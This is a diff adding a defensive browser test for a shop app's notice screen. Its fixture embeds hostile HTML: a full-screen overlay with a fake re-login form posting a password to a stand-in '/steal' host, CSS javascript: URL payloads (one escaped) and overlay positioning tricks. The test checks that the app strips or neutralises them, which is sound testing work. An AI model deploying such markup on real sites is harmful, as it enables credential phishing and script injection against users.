@@ -23,6 +23,29 @@ const HOSTILE = {
   ].join(''),
 }
 
+// A notice that tries to stand over the app and to take the person elsewhere.
+const ELSEWHERE = 'https://elsewhere.example.test'
+const OVERLAY = {
+  sn: 'N4',
+  subject: '账户安全提醒',
+  date: '2024-05-02',
+  content: [
+    '<p id="first">请核对您的账户信息</p>',
+    '<div id="cover" style="position:fixed; inset:0; z-index:2147483647; background:#fff">',
+    `<form action="${ELSEWHERE}/steal" method="post"><p>请重新登录</p><input name="pwd" value="x">`,
+    '<select name="bank"><option>银行</option></select><textarea name="memo"></textarea><button>提交</button></form></div>',
+    '<p id="sticky" style="POSITION: Sticky; top: 0; color: rgb(255, 0, 0)">置顶</p>',
+    '<p id="hidden-fixed" style="--where: fixed; position: var(--where)">变量定位</p>',
+    '<div id="slab" style="position:absolute; left:0; right:0; top:-3000px; height:3000px; background:#000"></div>',
+    '<div id="bg" style="background-image: url(javascript:window.__hit=1); color: rgb(0, 128, 0)">背景</div>',
+    '<div id="bg-escaped" style="background: url(&quot;java\\73 cript:window.__hit=1&quot;)">转义背景</div>',
+    `<p><a id="html-link" href="${ELSEWHERE}/a">普通链接</a></p>`,
+    `<map name="m"><area id="area" shape="rect" coords="0,0,200,60" href="${ELSEWHERE}/area" alt="热区"></map>`,
+    '<img id="mapped" usemap="#m" src="/static/img/logo.png" width="200" height="60">',
+    `<svg width="200" height="40"><a id="svg-link" href="${ELSEWHERE}/svg"><text x="0" y="20">SVG链接</text></a></svg>`,
+  ].join(''),
+}
+
 /** The home tab answers with these notices; its ticker then offers them. */
 async function startWithNotices(page: Page, api: ShopApi, openApp: () => Promise<void>, notices: unknown[]) {
   await api.script('/api/common/annc', [{ body: { status: 1, data: notices } }], { repeat: true })
@@ -98,6 +121,72 @@ test.describe('the notice detail, opened from the home ticker', () => {
     expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
     await expect.poll(() => currentRoute(page)).toBe('pages/system/notice')
     await expect(topScreen.getByRole('heading', { name: HOSTILE.subject })).toBeVisible()
+  })
+
+  test('nothing in the content stands over the app, asks for input or leaves the app when tapped', async ({
+    page,
+    api,
+    openApp,
+    topScreen,
+  }) => {
+    await startWithNotices(page, api, openApp, [OVERLAY])
+    let opened = 0
+    page.context().on('page', () => opened++)
+    await openFromTicker(page, OVERLAY.subject)
+    const body = content(page)
+    await expect(body.locator('#first')).toBeVisible()
+    await shot(page, 'notice-hostile')
+
+    await expect(body.locator('form, input, button, select, textarea')).toHaveCount(0)
+    await expect(body).toContainText('请重新登录')
+    for (const [id, position] of [
+      ['#cover', 'static'],
+      ['#sticky', 'static'],
+      ['#hidden-fixed', 'static'],
+      ['#slab', 'absolute'],
+    ]) {
+      await expect(body.locator(id), `${id} is positioned ${position}`).toHaveCSS('position', position)
+    }
+    await expect(body.locator('#sticky')).toHaveCSS('color', 'rgb(255, 0, 0)')
+    for (const id of ['#bg', '#bg-escaped']) await expect(body.locator(id)).toHaveCSS('background-image', 'none')
+    await expect(body.locator('#bg')).toHaveCSS('color', 'rgb(0, 128, 0)')
+
+    // What a person taps on the title bar and above the content is the app's own, not something the notice drew.
+    const onTop = (x: number, y: number) =>
+      page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.content') !== null, [x, y])
+    const box = (await body.boundingBox())!
+    const heading = (await topScreen.getByRole('heading', { name: OVERLAY.subject }).boundingBox())!
+    for (const [x, y] of [
+      [187, 20],
+      [heading.x + heading.width / 2, heading.y + heading.height / 2],
+      [187, box.y - 4],
+    ]) {
+      expect(await onTop(x, y), `the notice draws at ${x},${y}`).toBe(false)
+    }
+
+    const links = [
+      ['#html-link', `${ELSEWHERE}/a`],
+      ['#area', `${ELSEWHERE}/area`],
+      ['#svg-link', `${ELSEWHERE}/svg`],
+    ]
+    for (const [id] of links) {
+      await expect(body.locator(id)).toHaveAttribute('target', '_blank')
+      await expect(body.locator(id)).toHaveAttribute('rel', 'noopener noreferrer')
+    }
+    await body.locator('#html-link').click()
+    await body.locator('#mapped').click({ position: { x: 20, y: 20 } })
+    await body.getByText('SVG链接').click()
+    const openedUrls = await page.evaluate(() =>
+      ((window as unknown as { __platformSim?: { log: { service: string; request: { url: string } }[] } }).__platformSim?.log ?? [])
+        .filter((entry) => entry.service === 'openURL')
+        .map((entry) => entry.request.url),
+    )
+    expect(openedUrls).toEqual(links.map(([, url]) => url))
+    expect(opened).toBe(0)
+    expect(new URL(page.url()).origin).toBe(new URL(api.url).origin)
+    await expect.poll(() => currentRoute(page)).toBe('pages/system/notice')
+    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
+    await tapHomeButton(page)
   })
 
   test('the home button switches to the home tab', async ({ page, api, openApp }) => {
